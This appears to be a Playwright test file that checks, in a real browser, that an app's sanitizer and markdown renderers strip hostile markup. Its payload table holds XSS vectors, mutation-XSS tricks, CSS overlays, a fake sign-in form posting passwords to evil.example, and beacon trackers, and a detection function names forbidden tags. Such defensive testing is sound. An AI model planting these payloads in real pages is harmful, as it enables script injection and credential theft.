// Sanitizing needs a real browser DOM (the unit tests' DOM does not run the sanitizer faithfully):
// these tests run the app's markup paths in Chromium.
import assert from 'node:assert/strict';
import { resolve } from 'node:path';
import { build, type Rolldown } from 'vite';
import { test } from './harness';

let bundle: Promise<string> | undefined;
function markupBundle(): Promise<string> {
  bundle ??= (async () => {
    const root = resolve(import.meta.dirname, '..');
    const output = (await build({
      configFile: resolve(root, 'vite.config.ts'),
      logLevel: 'error',
      // A library build leaves this to its user; the page has no process object.
      define: { 'process.env.NODE_ENV': '"production"' },
      build: {
        write: false,
        minify: false,
        lib: { entry: resolve(import.meta.dirname, 'fixtures/markup-entry.ts'), formats: ['iife'], name: 'CvnMarkup', fileName: 'markup' },
      },
    })) as Rolldown.RolldownOutput | Rolldown.RolldownOutput[];
    return (Array.isArray(output) ? output[0] : output).output[0].code;
  })();
  return bundle;
}

type Markup = Record<string, (text: string) => string>;

async function run(page: import('playwright-core').Page, member: string, text: string): Promise<string> {
  return page.evaluate(([m, t]) => (window as unknown as { cvnMarkup: Markup }).cvnMarkup[m](t), [member, text] as const);
}

async function openMarkupPage(page: import('playwright-core').Page): Promise<void> {
  await page.setContent('<!doctype html><html><body></body></html>');
  await page.addScriptTag({ content: await markupBundle() });
  await page.waitForFunction(() => 'cvnMarkup' in window);
}

// Each payload tries one way to run script, restyle the app or pose as part of it.
const attacks = [
  '<img src=x onerror="window.__hit = 1">',
  '<a href="javascript:window.__hit = 1">x</a>',
  '<a href="JaVaScRiPt:window.__hit = 1">x</a>',
  '<a href="&#106;avascript:window.__hit = 1">x</a>',
  '<a href=" javascript:window.__hit = 1">x</a>',
  '<a href="data:text/html,<script>window.__hit = 1</script>">x</a>',
  '<a href="vbscript:window.__hit = 1">x</a>',
  '<script>window.__hit = 1</script>',
  '<body onload="window.__hit = 1">',
  '<details open ontoggle="window.__hit = 1">x</details>',
  '<svg><script>window.__hit = 1</script></svg>',
  '<svg onload="window.__hit = 1"><circle r="1"/></svg>',
  '<svg><a xlink:href="javascript:window.__hit = 1"><text y="10">x</text></a></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__hit = 1">',
  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=window.__hit=1&gt;">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror="window.__hit = 1">',
  '<iframe src="javascript:window.__hit = 1"></iframe>',
  '<object data="javascript:window.__hit = 1"></object>',
  '<embed src="javascript:window.__hit = 1">',
  '<style>body { display: none }</style>',
  'x<style>ion-app{display:none}</style>',
  '<p>a</p><style>ion-app{display:none}</style>',
  '<div style="position:fixed;inset:0;background:white">x</div>',
  '<form action="https://evil.example/steal"><input name="password" type="password"><button>Sign in</button></form>',
  '<textarea>x</textarea><select><option>x</option></select>',
  '<button formaction="https://evil.example/">Go</button>',
  '<base href="https://evil.example/">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<link rel="stylesheet" href="https://evil.example/a.css">',
  '<a href="ftp://files.example/x">x</a>',
  '<table background="https://beacon.example/bg.png"><tr><td background="https://beacon.example/td.png">x</td></tr></table>',
  '<img src="https://kb.example/a.png" srcset="https://beacon.example/b.png 2x" lowsrc="https://beacon.example/c.png">',
  '<video poster="https://beacon.example/p.png" src="https://beacon.example/v.mp4"><source src="https://beacon.example/s.mp4"><track src="https://beacon.example/t.vtt"></video>',
  '<audio src="https://beacon.example/a.mp3" autoplay></audio>',
  '<a ping="https://beacon.example/p" href="https://kb.example/">x</a>',
  '<blockquote cite="https://beacon.example/q" id="app" name="cvn">x</blockquote>',
];

/** What in a piece of markup could run script, restyle the app or pose as part of it, as the browser parses it. */
async function dangers(page: import('playwright-core').Page, markup: string): Promise<string[]> {
  return page.evaluate((html) => {
    const forbidden = ['SCRIPT', 'IFRAME', 'STYLE', 'OBJECT', 'EMBED', 'FORM', 'INPUT', 'BUTTON', 'TEXTAREA', 'SELECT', 'SVG', 'MATH', 'BASE', 'META', 'LINK'];
    const template = document.createElement('template');
    template.innerHTML = html;
    const found: string[] = [];
    for (const el of Array.from(template.content.querySelectorAll('*'))) {
      const tag = el.tagName.toUpperCase();
      if (forbidden.includes(tag)) found.push(tag);
      for (const attr of Array.from(el.attributes)) {
        if (attr.name.startsWith('on') || attr.name === 'style' || attr.name === 'formaction' || attr.name === 'action') found.push(`${tag} ${attr.name}`);
        if (/href$|^src$|^data$/.test(attr.name) && !/^(https?:|mailto:|tel:|[^:]*$)/i.test(attr.value.trim())) found.push(`${tag} ${attr.name}=${attr.value}`);
        // Nothing loads but an image's own address; nothing names itself into the page's globals.
        if (/^(background|srcset|lowsrc|poster|ping|cite|longdesc|usemap|id|name)$/.test(attr.name) || (attr.name === 'src' && tag !== 'IMG')) found.push(`${tag} ${attr.name}`);
      }
      if (tag === 'A' && el.hasAttribute('href') && (el.getAttribute('target') !== '_blank' || el.getAttribute('rel') !== 'noopener noreferrer')) found.push('A without target/rel');
    }
    return found;
  }, markup);
}

/** Puts markup into the live page; the answer is whether anything in it ran. */
async function ranInPage(page: import('playwright-core').Page, markup: string): Promise<boolean> {
  await page.evaluate((html) => {
    const host = document.createElement('div');
    host.innerHTML = html;
    document.body.appendChild(host);
    for (const el of Array.from(host.querySelectorAll('details'))) (el as HTMLDetailsElement).open = true;
  }, markup);
  await page.waitForTimeout(20);
  return page.evaluate(() => (window as unknown as { __hit?: number }).__hit !== undefined);
}

test('every markup path drops each payload of the table', async ({ page }) => {
  await openMarkupPage(page);
  const members = ['sanitizeHtml', 'renderMarkdown', 'markdownViewer', 'tesselReplacement', 'userTextDisplay', 'compileText'];
  for (const attack of attacks) {
    for (const member of members) {
      for (const text of [attack, `Hello ${attack} {UserId:'u-1'}`]) {
        const shown = await run(page, member, text);
        assert.deepEqual(await dangers(page, shown), [], `${member} let through ${attack}: ${shown}`);
        assert.equal(await ranInPage(page, shown), false, `${member} ran ${attack}: ${shown}`);
      }
    }
  }
});

test('the sanitizer keeps text markup and safe addresses, and links leave the app', async ({ page }) => {
  await openMarkupPage(page);
  const cases: [string, string][] = [
    ['<b>Bold</b> and <em>em</em>', '<b>Bold</b> and <em>em</em>'],
    ['<a href="https://kb.example/a">kb</a>', '<a href="https://kb.example/a" target="_blank" rel="noopener noreferrer">kb</a>'],
    ['<a href="mailto:help@district.example" target="_self">mail</a>', '<a href="mailto:help@district.example" target="_blank" rel="noopener noreferrer">mail</a>'],
    ['<a href="tel:+15550100" rel="opener">call</a>', '<a href="tel:+15550100" rel="noopener noreferrer" target="_blank">call</a>'],
    ['<a href="ftp://files.example/x">x</a>', '<a>x</a>'],
    ['x<style>ion-app{display:none}</style>y', 'xy'],
    ['<p style="color:red">red</p>', '<p>red</p>'],
    ['<form action="https://evil.example/"><input name="p"><button>Go</button></form>', 'Go'],
    ['<span class="ion-page tessel-grid-row">over the list</span>', '<span>over the list</span>'],
    ['<i class="fa fa-spinner fa-spin ion-page"></i>', '<i class="fa fa-spinner fa-spin"></i>'],
    ['<table background="https://beacon.example/bg.png" align="center"><tr><td colspan="2">x</td></tr></table>', '<table align="center"><tbody><tr><td colspan="2">x</td></tr></tbody></table>'],
    ['<img src="https://kb.example/a.png" srcset="https://beacon.example/b.png 2x" alt="Board" width="40">', '<img src="https://kb.example/a.png" alt="Board" width="40">'],
    ['<video src="https://beacon.example/v.mp4" poster="https://beacon.example/p.png"></video>', '<video></video>'],
    ['<p id="x" data-x="1" lang="en" title="t">a</p>', '<p lang="en" title="t">a</p>'],
  ];
  for (const [markup, expected] of cases) assert.equal(await run(page, 'sanitizeHtml', markup), expected, markup);
  // Text without a token is sanitized too.
  assert.equal(await run(page, 'tesselReplacement', 'Plain <img src=x onerror="window.__hit = 1"> text'), 'Plain <img src="x"> text');
  assert.equal(
    await run(page, 'renderMarkdown', '[Docs](https://d.example "Help")'),
    '<p><a target="_blank" href="https://d.example" title="Help" rel="noopener noreferrer">Docs</a></p>\n',
  );
});

test('markdown, record-name tokens and shown text are sanitized in the browser', async ({ page }) => {
  await openMarkupPage(page);
  for (const attack of attacks) {
    for (const member of ['sanitizeHtml', 'renderMarkdown', 'markdownViewer', 'tesselReplacement', 'compileText']) {
      const shown = await run(page, member, `Hello ${attack} {UserId:'u-1'}`);
      assert.deepEqual(await dangers(page, shown), [], `${member} let through ${attack}: ${shown}`);
    }
  }
  assert.equal(await run(page, 'renderMarkdown', 'Restart **the projector**'), '<p>Restart <strong>the projector</strong></p>\n');
  assert.equal(await run(page, 'renderMarkdown', '[kb](javascript:window.__hit=1)'), '<p><a>kb</a></p>\n');
  await page.waitForTimeout(50);
  assert.equal(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit), undefined);
});

test('a record name that fills a token is shown as text', async ({ page }) => {
  await openMarkupPage(page);
  await page.evaluate(() => {
    const m = (window as unknown as { cvnMarkup: Markup }).cvnMarkup;
    document.body.innerHTML = `<p id="s">${m.tesselReplacement("Assigned to {UserId:'u-1'}")}</p>`;
  });
  await page.waitForFunction(() => !document.querySelector('#s .fa-spinner'));
  assert.equal(await page.textContent('#s'), 'Assigned to <img src=x onerror="window.__hit = 1">Pat');
  assert.equal(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit), undefined);
});

test('user text keeps its links safe and opens them away from the app', async ({ page }) => {
  await openMarkupPage(page);
  const shown = await run(page, 'userTextDisplay', 'See https://kb.example/a<br />then call');
  assert.equal(shown, 'See <a href="https://kb.example/a" target="_blank" rel="noopener noreferrer">https://kb.example/a</a>\nthen call');
});

test('plug-in widget markup is compiled; any other markup is shown inert', async ({ page }) => {
  await openMarkupPage(page);
  assert.equal(await run(page, 'compilePlugin', '<b>{{ Title }}</b>'), '<b>Widget</b>');
  assert.equal(await run(page, 'compileText', '<b>{{ Title }}</b>'), '<b>{{ Title }}</b>');
});
